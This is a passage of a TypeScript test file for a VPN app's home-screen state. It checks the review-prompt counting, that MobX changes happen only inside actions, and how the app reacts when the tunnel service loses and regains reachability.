      answer = given;
      await provenConnectionWith("30", available);
      await vi.advanceTimersByTimeAsync(200);
      expect(await enjoyingStats()).toEqual(stats);
      expect(app.platform.rating.availabilityQueries).toBe(availabilityQueries);
      expect(app.platform.rating.requests).toBe(storeRequests);
    },
  );

  it("a store prompt that fails is logged and goes no further", async () => {
    const controller = await processWith({ stored: { review: "30" } });
    app.platform.rating.requestReview = async () => {
      throw new Error("no store on this device");
    };
    setReviewPrompt({ askEnjoying: async () => "yes" });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    // The connection and the count of 31 must not depend on the rating prompt, which fails only
    // after both are settled.
    expect(home.vpnState).toBe("connected");
    expect(store.read(Keys.review)).toBe("31");
    expect(logText().some((line) => line.includes("no store on this device"))).toBe(true);
  });

  it("a screen gone by the 31st proven connection counts it without asking", async () => {
    // The connection takes the count from 29 to 30. The direct call to showReview() then makes it
    // 31, which would ask if the screen were still there.
    const home = await provenConnectionWith("29");
    home.dispose();
    await home.showReview();
    expect(store.read(Keys.review)).toBe("31");
    expect(asked).toBe(0);
  });
});

describe("observed by a screen", () => {
  it("changes its observable state only inside actions", async () => {
    // MobX warns on the console when an observed value is changed outside an action, so the test
    // looks for its name in the recorded warnings.
    const warn = vi.spyOn(console, "warn");
    const controller = await processWith({
      stored: { currentCountry: "1", currentCity: "0", closestCountry: "1" },
    });
    app.platform.tunnel.report("connected");
    const first = new HomeState();
    const seen: string[] = [];
    // The values have to be observed while they change, since by default MobX does not complain
    // about changes nobody observes. This autorun stands in for the screen.
    const stop = autorun(() => {
      seen.push(
        [
          first.vpnState,
          first.stageConnected,
          controller.selectedCountry,
          controller.closestCountry,
          controller.locationChosen,
          controller.connectRequested,
        ].join(),
      );
    });
    first.start();
    // 600 ms takes in the delayed restoring of the closest country at 500 ms. The taps that follow
    // go through a stop and a complete new connection, so the changes on those paths are covered
    // too.
    await vi.advanceTimersByTimeAsync(600);
    first.connectButtonTap();
    await vi.advanceTimersByTimeAsync(200);
    first.connectButtonTap();
    await vi.advanceTimersByTimeAsync(1_000);
    stop();

    // In order: state, stage, chosen country, closest country, location chosen, request pending.
    // The last is false because a finished connection has used up its request.
    expect(seen.at(-1)).toBe("connected,true,1,1,true,false");
    expect(warn.mock.calls.filter((call) => String(call[0]).includes("MobX"))).toEqual([]);
  });
});

describe("a tunnel service that is lost", () => {
  /** Gives the process's tunnel a connection that can be lost, as the host's has. */
  function losable() {
    let listener: ((reachable: boolean) => void) | undefined;
    (app.platform.tunnel as TunnelService).watchReachable = (heard) => {
      listener = heard;
      return () => {
        listener = undefined;
      };
    };
    return (reachable: boolean) => listener?.(reachable);
  }

  it("while connected: disconnected at once; shown again when it answers with the tunnel still up", async () => {
    const controller = await processWith();
    const reach = losable();
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("connected");

    reach(false);
    expect(home.vpnState).toBe("disconnected");
    expect(home.stageConnected).toBe(false);
    expect(store.read(Keys.currentCountry)).toBeUndefined();
    expect(controller.connectRequested).toBe(false);

    reach(true);
    await vi.advanceTimersByTimeAsync(0);
    expect(home.vpnState).toBe("connected");
    expect(home.stageConnected).toBe(true);
    expect([store.read(Keys.currentCountry), store.read(Keys.currentCity)]).toEqual(["1", "0"]);
  });

  it("answering again without the tunnel leaves it disconnected, and a tap connects anew", async () => {
    const controller = await processWith();
    const reach = losable();
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    reach(false);
    app.platform.tunnel.report("disconnected");
    reach(true);
    await vi.advanceTimersByTimeAsync(0);
    expect(home.vpnState).toBe("disconnected");
    expect(store.read(Keys.currentCountry)).toBeUndefined();

    home.connectButtonTap();
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("connected");
    expect(app.platform.tunnel.starts).toHaveLength(2);
  });

  it.each([
    ["disconnected", 0, "disconnected"],
    ["connecting", 50, "connecting"],
  ])("while %s changes nothing", async (state, after, expected) => {
    const controller = await processWith();
    const reach = losable();
    const home = new HomeState();
    home.start();
    if (state === "connecting") {
      controller.changeCountry(1, 0);
      void home.startVpn();
    }
    await vi.advanceTimersByTimeAsync(after);
    expect(home.vpnState).toBe(state);
    reach(false);
    expect(home.vpnState).toBe(expected);
  });
});
